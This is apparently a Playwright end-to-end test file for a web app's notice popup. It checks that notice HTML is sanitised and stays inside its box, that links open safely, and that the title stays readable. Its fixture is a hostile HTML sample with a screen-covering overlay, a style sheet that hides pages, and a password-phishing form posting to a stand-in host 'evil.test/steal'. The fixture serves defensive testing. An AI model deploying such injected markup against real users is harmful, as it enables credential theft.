// The service's notices on screen: whatever their HTML says, it stays inside the notice's box and
// its links open outside the app; the popup's title can be read in either layout.
import type { Browser, Page } from 'playwright-core'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { TEST_USERS } from '../service/users'
import { launchBrowser, openApp, PHONE_VIEWPORT } from './browser'

let browser: Browser

beforeAll(async () => {
  browser = await launchBrowser()
})

afterAll(async () => {
  // If the launch failed there is no browser to close, and the optional call avoids a second
  // error.
  await browser?.close()
})

/**
 * Each part tries one thing: the fixed div would cover the window, the style sheet would hide the
 * app's pages, and the form would ask for a password. The paragraph and the link are ordinary
 * content that has to survive.
 */
const HOSTILE_NOTICE =
  '<div id="overlay" style="position: fixed; inset: 0; z-index: 99999; background: red">盖住整个应用</div>' +
  '<style>.kit-page { display: none !important } body { background: red }</style>' +
  '<p>新版本上线</p><a id="plain" href="https://example.test/news">查看详情</a>' +
  '<form action="https://evil.test/steal"><input name="password" placeholder="请输入密码"><button>登录</button></form>'

describe('notices', () => {
  it('keep a fixed overlay inside their box, lose their style sheet and form, and open links in a new window', async () => {
    const { context, page } = await openApp(browser, {
      token: TEST_USERS.member.token,
      path: '/#/pages/content/content',
      beforeStart: async (page) => {
        // The route is set before the app starts, so even its first request for notices gets this
        // answer. Matching on the path alone works for any host and query string.
        await page.route((url) => url.pathname === '/api/notice', (route) => route.fulfill({ json: { code: 0, msg: 'success', data: [{ id: 77, content: HOSTILE_NOTICE }] } }))
      },
    })
    const box = page.locator('.update-anno__content')
    await box.getByText('新版本上线').waitFor({ timeout: 10_000 })

    expect(await box.locator('style, form, input, button').count()).toBe(0)
    // The notice's style sheet sets display: none on this class, so a visible page means those
    // rules did not take effect.
    expect(await page.locator('.kit-page[data-route="pages/content/content"]').isVisible()).toBe(true)
    const [overlay, within] = await Promise.all([box.locator('#overlay').boundingBox(), box.boundingBox()])
    expect(overlay!.x).toBeGreaterThanOrEqual(within!.x)
    expect(overlay!.y).toBeGreaterThanOrEqual(within!.y)
    // Half a pixel is allowed for fractional layout: with a box at x 20 and 335 wide, the overlay
    // may reach 355.5.
    expect(overlay!.x + overlay!.width).toBeLessThanOrEqual(within!.x + within!.width + 0.5)
    // the popup's own button stays on top and usable
    expect(await page.evaluate(() => document.elementFromPoint(5, 5)?.id)).not.toBe('overlay')

    const link = box.locator('#plain')
    expect([await link.getAttribute('target'), await link.getAttribute('rel')]).toEqual(['_blank', 'noopener noreferrer'])
    await page.getByRole('button', { name: '我知道了' }).click()
    await box.waitFor({ state: 'hidden' })
    // A test that fails earlier never gets here; its context then ends when afterAll closes the
    // browser.
    await context.close()
  })

  /** How many pixels of the notices title's text differ clearly from its first pixel, read from a screenshot of the text alone. */
  async function titleInk(page: Page): Promise<number> {
    const box = await page.locator('.update-anno__title').evaluate((title) => {
      // A range around the title's contents measures the text itself, whereas the element's own
      // box could be wider and bring in unrelated pixels.
      const range = document.createRange()
      range.selectNodeContents(title)
      const { x, y, width, height } = range.getBoundingClientRect()
      return { x, y, width, height }
    })
    // The picture goes back into the page as base64 text, which fits directly into a data URL and
    // can be read there through a canvas.
    const shot = (await page.screenshot({ clip: box })).toString('base64')
    return page.evaluate(async (png) => {
      const picture = new Image()
      picture.src = `data:image/png;base64,${png}`
      // Decoding has to finish first, otherwise the width and height could be 0 and nothing would
      // be drawn.
      await picture.decode()
      const canvas = document.createElement('canvas')
      canvas.width = picture.width
      canvas.height = picture.height
      const drawing = canvas.getContext('2d')!
      drawing.drawImage(picture, 0, 0)
      const pixels = drawing.getImageData(0, 0, canvas.width, canvas.height).data
      let differing = 0
      for (let at = 0; at < pixels.length; at += 4) {
        // The first pixel, in the corner, stands for the background, and alpha is ignored. Against
        // white, a grey of 200 differs by 3 * 55 = 165 and counts, while one of 230 differs by 75
        // and does not, so faint text adds nothing.
        const distance = Math.abs(pixels[at] - pixels[0]) + Math.abs(pixels[at + 1] - pixels[1]) + Math.abs(pixels[at + 2] - pixels[2])
        if (distance > 120) differing++
      }
      return differing
    }, shot)
  }

  it.each([
    ['a phone', PHONE_VIEWPORT],
    ['a wide window', { width: 1280, height: 800 }],
  ])('show their title readably in %s', async (_, viewport) => {
    const { context, page } = await openApp(browser, {
      token: TEST_USERS.member.token,
      viewport,
      path: '/#/pages/personal/personal',
      beforeStart: async (page) => {
        await page.route((url) => url.pathname === '/api/notice', (route) => route.fulfill({ json: { code: 0, msg: 'success', data: [{ id: 78, content: '<p>新版本上线</p>' }] } }))
      },
    })
    await page.locator('.update-anno__content').getByText('新版本上线').waitFor({ timeout: 10_000 })
    // the popup has finished its opening transition
    await page.waitForTimeout(500)
    // Text in the colour of its background would give a count near 0; more than 20 clearly
    // different pixels means the letters stand out.
    expect(await titleInk(page)).toBeGreaterThan(20)
    await context.close()
  })
})
